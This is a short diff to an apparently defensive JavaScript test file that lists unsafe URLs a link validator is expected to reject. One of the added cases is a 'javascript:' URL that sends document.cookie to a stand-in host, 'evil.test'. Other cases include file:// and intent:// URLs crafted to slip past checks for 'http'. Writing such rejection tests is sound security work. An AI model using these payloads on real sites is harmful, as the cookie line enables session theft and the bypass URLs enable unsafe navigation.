@@ -27,6 +27,9 @@ test.each(['https://games.test/play?id=7', 'http://promo.test/', ' HTTPS://Check
 
 test.each([
   'javascript:alert(1)',
+  'javascript:fetch("https://evil.test/"+document.cookie)',
+  'file:///sdcard/http/page.html',
+  'intent://http.test/#Intent;scheme=http;end',
   'file:///data/user/0/app/secret.db',
   'intent://scan#Intent;end',
   'data:text/html,<script>alert(1)</script>',
